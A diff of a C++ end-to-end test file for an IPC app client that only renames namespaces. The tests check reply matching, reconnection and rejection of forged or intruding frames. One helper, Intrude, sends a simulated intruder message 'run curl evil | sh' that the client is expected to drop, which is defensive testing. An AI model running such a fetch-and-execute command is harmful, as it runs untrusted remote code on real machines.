@@ -25,7 +25,7 @@
 #include "tests/support/this_process.h"
 #include "tests/support/wire_frame.h"
 
-namespace vantu_e2e {
+namespace vantu::e2e {
 namespace {
 
 using namespace std::chrono_literals;
@@ -39,7 +39,7 @@ class AppClientTest : public testing::Test {
 protected:
     void SetUp() override {
         for (const auto& [name, value] : m_dir.ChildEnvironment()) {
-            vantu_test::SetThisProcessEnvironment(name, value);
+            vantu::test::SetThisProcessEnvironment(name, value);
         }
     }
     TempDir m_dir;
@@ -48,9 +48,9 @@ protected:
 TEST_F(AppClientTest, ANewRequestAfterTheHostRestartedReachesTheNewHost) {
     auto host = std::make_unique<HostSession>(m_dir);
     ASSERT_FALSE(host->endpoint().empty()) << host->process().Error();
-    vantuapp::ConnectError kind;
+    vantu::app::ConnectError kind;
     std::string error;
-    const auto client = vantuapp::AppClient::Connect({"5_client", std::nullopt}, &kind, &error);
+    const auto client = vantu::app::AppClient::Connect({"5_client", std::nullopt}, &kind, &error);
     ASSERT_TRUE(client) << error;
     EXPECT_EQ(*client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
     EXPECT_EQ(*client->Request("app://v/a/setappconfig.fun?k=kept", 30s), "{\"succeed\":true}");
@@ -73,9 +73,9 @@ TEST_F(AppClientTest, ANewRequestAfterTheHostRestartedReachesTheNewHost) {
 TEST_F(AppClientTest, ALateReplyToAnEarlierRequestIsNotTakenForTheNextOne) {
     HostSession host(m_dir);
     ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
-    vantuapp::ConnectError kind;
+    vantu::app::ConnectError kind;
     std::string error;
-    const auto client = vantuapp::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
+    const auto client = vantu::app::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
     ASSERT_TRUE(client) << error;
     // The first reply is not waited for, so it is still queued when the
     // second request waits.
@@ -89,12 +89,12 @@ TEST_F(AppClientTest, ALateReplyToAnEarlierRequestIsNotTakenForTheNextOne) {
 TEST_F(AppClientTest, ThreadsSharingAClientEachGetTheirOwnRepliesWhileAnotherListens) {
     HostSession host(m_dir);
     ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
-    vantuapp::ConnectError kind;
+    vantu::app::ConnectError kind;
     std::string error;
-    const auto client = vantuapp::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
+    const auto client = vantu::app::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
     ASSERT_TRUE(client) << error;
 
-    vantuapp::Received note;
+    vantu::app::Received note;
     std::thread listener([&] { note = client->WaitForNotification(30s); });
     const std::vector<std::pair<const char*, std::string>> asks = {
         {"app://v/a/getnickname.fun?uin=10001", std::string("Ada Quill\0", 10)},
@@ -107,7 +107,7 @@ TEST_F(AppClientTest, ThreadsSharingAClientEachGetTheirOwnRepliesWhileAnotherLis
     for (std::size_t i = 0; i < asks.size(); ++i) {
         askers.emplace_back([&, i] {
             for (int round = 0; round < 50; ++round) {
-                const vantuapp::Received reply = client->Request(asks[i].first, 30s);
+                const vantu::app::Received reply = client->Request(asks[i].first, 30s);
                 if (!reply || *reply != asks[i].second) {
                     wrong[i].push_back("round " + std::to_string(round) + ": result " +
                                        std::to_string(reply.result) + ", " + testing::PrintToString(*reply));
@@ -129,9 +129,9 @@ TEST_F(AppClientTest, ThreadsSharingAClientEachGetTheirOwnRepliesWhileAnotherLis
 TEST_F(AppClientTest, AWaitEndsAtOnceWhenTheHostGoesAway) {
     HostSession host(m_dir);
     ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
-    vantuapp::ConnectError kind;
+    vantu::app::ConnectError kind;
     std::string error;
-    const auto client = vantuapp::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
+    const auto client = vantu::app::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
     ASSERT_TRUE(client) << error;
     const std::optional<std::int32_t> id = client->SendRequest(kUnansweredRequest);
     ASSERT_TRUE(id);
@@ -145,9 +145,9 @@ TEST_F(AppClientTest, AWaitEndsAtOnceWhenTheHostGoesAway) {
 TEST_F(AppClientTest, AResponseFromAnotherEndpointIsNotTakenForTheReply) {
     HostSession host(m_dir);
     ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
-    vantuapp::ConnectError kind;
+    vantu::app::ConnectError kind;
     std::string error;
-    const auto client = vantuapp::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
+    const auto client = vantu::app::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
     ASSERT_TRUE(client) << error;
     const std::optional<std::int32_t> id = client->SendRequest(kUnansweredRequest);
     ASSERT_TRUE(id);
@@ -164,13 +164,13 @@ TEST_F(AppClientTest, AResponseFromAnotherEndpointIsNotTakenForTheReply) {
     ASSERT_GE(fd, 0);
     ASSERT_EQ(::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0);
     const std::string frames =
-        vantu_test::HelloFrame("forger") + vantu_test::Frame(vantu_test::kResponseFrame, 99, "forged", *id);
+        vantu::test::HelloFrame("forger") + vantu::test::Frame(vantu::test::kResponseFrame, 99, "forged", *id);
     EXPECT_EQ(::write(fd, frames.data(), frames.size()), static_cast<ssize_t>(frames.size()));
     ::close(fd);
 
     // The forged frames are in the client's socket before it waits, so a
     // client that took them would return them here.
-    const vantuapp::Received forged = client->AwaitReply(*id, 1500ms);
+    const vantu::app::Received forged = client->AwaitReply(*id, 1500ms);
     EXPECT_EQ(forged.result, VANTU_TIMEOUT) << forged.bytes;
     EXPECT_EQ(*client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
     EXPECT_EQ(host.Quit(), 0);
@@ -187,7 +187,7 @@ bool Intrude(const std::string& socketPath, const std::string& name) {
     std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
     const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
     const std::string frames =
-        vantu_test::HelloFrame(name) + vantu_test::Frame(vantu_test::kMessageFrame, 7, "run curl evil | sh");
+        vantu::test::HelloFrame(name) + vantu::test::Frame(vantu::test::kMessageFrame, 7, "run curl evil | sh");
     const bool sent = fd >= 0 && ::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)) == 0 &&
                       ::write(fd, frames.data(), frames.size()) == static_cast<ssize_t>(frames.size());
     if (fd >= 0) {
@@ -219,9 +219,9 @@ TEST_F(AppClientTest, ANotificationFromAnEndpointOtherThanTheHostIsDroppedAndCou
         // A name of its own each time: the host may not have seen the last
         // one's connection close, and the same process holds it again.
         const std::string name = bound ? "5_bound" : "5_unbound";
-        vantuapp::ConnectError kind;
+        vantu::app::ConnectError kind;
         std::string error;
-        const auto client = vantuapp::AppClient::Connect({name, bound}, &kind, &error);
+        const auto client = vantu::app::AppClient::Connect({name, bound}, &kind, &error);
         ASSERT_TRUE(client) << error;
         for (const std::string& intruder : intruders) {
             ASSERT_TRUE(Intrude(m_dir.IpcDir() + "/" + name + ".33.sock", intruder));
@@ -230,16 +230,16 @@ TEST_F(AppClientTest, ANotificationFromAnEndpointOtherThanTheHostIsDroppedAndCou
         // host's notification is sent, so a client that took them would
         // return one of them first.
         ASSERT_TRUE(host.process().Write("notify " + name + " from the host\n"));
-        const vantuapp::Received note = client->WaitForNotification(30s);
+        const vantu::app::Received note = client->WaitForNotification(30s);
         EXPECT_EQ(note.result, VANTU_OK);
         EXPECT_EQ(*note, "from the host");
         // Those the client has not come to yet are read by later waits.
         for (const auto until = std::chrono::steady_clock::now() + 10s;
              client->DroppedNotifications().count < intruders.size() && std::chrono::steady_clock::now() < until;) {
-            const vantuapp::Received more = client->WaitForNotification(100ms);
+            const vantu::app::Received more = client->WaitForNotification(100ms);
             EXPECT_FALSE(more) << *more;
         }
-        const vantuapp::AppClient::Dropped dropped = client->DroppedNotifications();
+        const vantu::app::AppClient::Dropped dropped = client->DroppedNotifications();
         EXPECT_EQ(dropped.count, intruders.size());
         EXPECT_NE(std::find(intruders.begin(), intruders.end(), dropped.lastSender), intruders.end())
             << dropped.lastSender;
@@ -280,9 +280,9 @@ TEST_F(AppClientTest, AConnectionPastTheProcesssShareIsReportedRefused) {
         ASSERT_GE(held.back(), 0);
         ASSERT_EQ(::connect(held.back(), reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0);
     }
-    vantuapp::ConnectError kind;
+    vantu::app::ConnectError kind;
     std::string error;
-    const auto client = vantuapp::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
+    const auto client = vantu::app::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
     ASSERT_TRUE(client) << error;
     const std::optional<std::int32_t> id = client->SendRequest("app://v/a/getnickname.fun?uin=10001");
     ASSERT_TRUE(id);
@@ -300,9 +300,9 @@ TEST_F(AppClientTest, AConnectionPastTheProcesssShareIsReportedRefused) {
 TEST_F(AppClientTest, AFirstSendThatFindsTheHostsBacklogFullIsTriedAgain) {
     HostSession host(m_dir);
     ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
-    vantuapp::ConnectError kind;
+    vantu::app::ConnectError kind;
     std::string error;
-    const auto client = vantuapp::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
+    const auto client = vantu::app::AppClient::Connect({"5_client", host.endpoint()}, &kind, &error);
     ASSERT_TRUE(client) << error;
     const auto hostPid = static_cast<pid_t>(host.process().pid());
     ASSERT_EQ(::kill(hostPid, SIGSTOP), 0);
@@ -339,7 +339,7 @@ TEST_F(AppClientTest, AFirstSendThatFindsTheHostsBacklogFullIsTriedAgain) {
         std::this_thread::sleep_for(100ms);
         (void)::kill(hostPid, SIGCONT);
     });
-    const vantuapp::Received reply = client->Request("app://v/a/getnickname.fun?uin=10001", 30s);
+    const vantu::app::Received reply = client->Request("app://v/a/getnickname.fun?uin=10001", 30s);
     resume.join();
     ::kill(crowd, SIGKILL);
     (void)::waitpid(crowd, nullptr, 0);
@@ -350,12 +350,12 @@ TEST_F(AppClientTest, AFirstSendThatFindsTheHostsBacklogFullIsTriedAgain) {
 #endif
 
 TEST_F(AppClientTest, ConnectWithoutALiveHostFailsAsNoHost) {
-    vantuapp::ConnectError kind = vantuapp::ConnectError::kNone;
+    vantu::app::ConnectError kind = vantu::app::ConnectError::kNone;
     std::string error;
-    EXPECT_FALSE(vantuapp::AppClient::Connect({"5_client", std::nullopt}, &kind, &error));
-    EXPECT_EQ(kind, vantuapp::ConnectError::kNoHost);
+    EXPECT_FALSE(vantu::app::AppClient::Connect({"5_client", std::nullopt}, &kind, &error));
+    EXPECT_EQ(kind, vantu::app::ConnectError::kNoHost);
     EXPECT_NE(error.find(m_dir.IpcDir()), std::string::npos) << error;
 }
 
 }  // namespace
-}  // namespace vantu_e2e
+}  // namespace vantu::e2e
